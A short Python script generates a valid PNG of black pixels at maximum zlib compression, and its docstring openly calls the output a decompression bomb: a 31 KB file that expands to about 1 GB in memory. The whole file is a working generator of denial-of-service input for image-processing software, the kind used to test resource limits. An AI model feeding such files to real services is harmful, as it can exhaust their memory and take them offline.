#!/usr/bin/env python3
"""A valid PNG of black pixels, 1-bit grey, written with zlib at its best compression:
  blackpng.py OUT WIDTH HEIGHT
16000 x 16000 pixels fit in 31 KB, and make 1 GB of pixels as RGBA (a decompression bomb).
"""
import struct
import sys
import zlib


def chunk(kind, data):
    return struct.pack('>I', len(data)) + kind + data + struct.pack('>I', zlib.crc32(kind + data))


out, width, height = sys.argv[1], int(sys.argv[2]), int(sys.argv[3])
row = bytes(1 + (width + 7) // 8)  # filter type 0, then the row's bits
z = zlib.compressobj(9)
idat = b''.join(z.compress(row) for _ in range(height)) + z.flush()
with open(out, 'wb') as f:
    f.write(b'\x89PNG\r\n\x1a\n')
    f.write(chunk(b'IHDR', struct.pack('>IIBBBBB', width, height, 1, 0, 0, 0, 0)))
    f.write(chunk(b'IDAT', idat))
    f.write(chunk(b'IEND', b''))
